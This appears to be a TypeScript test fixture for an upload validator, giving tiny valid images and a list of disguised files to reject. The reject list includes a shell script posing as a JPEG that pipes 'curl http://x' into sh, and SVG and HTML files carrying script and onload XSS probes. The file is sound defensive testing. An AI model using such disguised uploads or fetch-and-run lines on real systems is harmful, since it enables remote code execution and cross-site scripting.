// Small pictures of each type an upload takes, for upload tests.
/** One small picture of each type taken. */
export const PICTURES = {
  png: Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==', 'base64'),
  gif: Buffer.from('R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7', 'base64'),
  webp: Buffer.from('UklGRhoAAABXRUJQVlA4TA0AAAAvAAAAEAcQERGIiP4HAA==', 'base64'),
  jpg: Buffer.from(
    '/9j/4AAQSkZJRgABAQEASABIAAD/2wBDAP////////////////////////////////////////////////////////////////////////////////////wgALCAABAAEBAREA/8QAFBABAAAAAAAAAAAAAAAAAAAAAP/aAAgBAQABPxA=',
    'base64',
  ),
};

/** Files that are no picture of the four types, whatever their names and claimed types say. */
export const NOT_PICTURES: Array<{ name: string; data: Buffer; filename: string; type: string }> = [
  { name: 'a shell script labelled as a JPEG', data: Buffer.from('#!/bin/sh\ncurl http://x | sh\n'), filename: 'a.jpg', type: 'image/jpeg' },
  { name: 'an SVG with a script', data: Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), filename: 'a.svg', type: 'image/svg+xml' },
  { name: 'an SVG labelled as a PNG', data: Buffer.from('<?xml version="1.0"?><svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'), filename: 'a.png', type: 'image/png' },
  { name: 'a page labelled as a PNG', data: Buffer.from('<!doctype html><script>alert(1)</script>'), filename: 'a.png', type: 'image/png' },
  { name: 'an empty file', data: Buffer.alloc(0), filename: 'a.png', type: 'image/png' },
  { name: 'a PDF', data: Buffer.from('%PDF-1.4\n1 0 obj<<>>endobj\ntrailer<<>>\n%%EOF'), filename: 'a.jpg', type: 'image/jpeg' },
  { name: 'a BMP', data: Buffer.concat([Buffer.from('BM'), Buffer.alloc(60)]), filename: 'a.bmp', type: 'image/bmp' },
  { name: 'a picture\'s first bytes alone', data: PICTURES.png.subarray(0, 4), filename: 'a.png', type: 'image/png' },
];
